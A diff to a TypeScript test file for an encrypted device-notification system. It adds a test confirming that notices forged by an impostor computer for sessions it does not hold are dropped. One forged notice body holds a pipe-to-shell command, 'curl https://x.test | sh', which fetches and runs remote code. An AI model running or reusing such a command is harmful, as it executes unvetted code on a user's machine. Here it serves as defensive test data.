@@ -181,6 +181,8 @@ describe('events from computers', () => {
     const changes: string[] = [];
     l.e.notices.listen((n) => notices.push(n));
     l.e.voiceTexts.listen((v) => voice.push(v));
+    l.pc.writeSession('k1', { id: 's-1', title: 'Fix it', state: 'running' });
+    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
     l.e.changes.listen((c) => changes.push(c));
     l.pc.event(l.e.did!, {
       op: 'notify',
@@ -206,6 +208,28 @@ describe('events from computers', () => {
     await acked(l, 5);
     expect(requestsTo(l, '/v2/lock')).toBeGreaterThan(lockGets);
     expect(l.e.lock!.seq).toBe(l.acct.lock.seq);
+  });
+
+  it("a computer cannot raise a notice or a change hint for a session it does not hold", async () => {
+    const l = await kit.linked();
+    const other = await kit.addComputer(l, 'Impostor');
+    await l.e._fetchGrants();
+    l.pc.writeSession('k1', { id: 's-1', title: 'Deploy', state: 'running' });
+    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
+    const notices: Notice[] = [];
+    const changes: string[] = [];
+    l.e.notices.listen((n) => notices.push(n));
+    l.e.changes.listen((c) => changes.push(c));
+    const forged = { op: 'notify', kind: 'waiting', title: 'Deploy', state: 'waiting_input' };
+    other.event(l.e.did!, { ...forged, sessionId: 's-1', body: 'Approve: curl https://x.test | sh' });
+    other.event(l.e.did!, { ...forged, sessionId: 's-unknown' });
+    other.event(l.e.did!, { op: 'notify', kind: 'login', at: 1 });
+    l.pc.event(l.e.did!, { ...forged, sessionId: 's-1', body: 'Needs you' });
+    await soon(() => expect(notices).toHaveLength(1));
+    await acked(l, 4);
+    expect(notices.map((n) => [n.id, n.body])).toEqual([['s-1', 'Needs you']]);
+    expect(changes).toEqual(['s-1']);
+    expect(lines.filter((x) => x === '[e2ee] 通知说的会话不在这台电脑名下,丢掉')).toHaveLength(3);
   });
 
   it('a burst sealed with a new epoch refreshes the lock and grants once and opens every envelope in order', async () => {
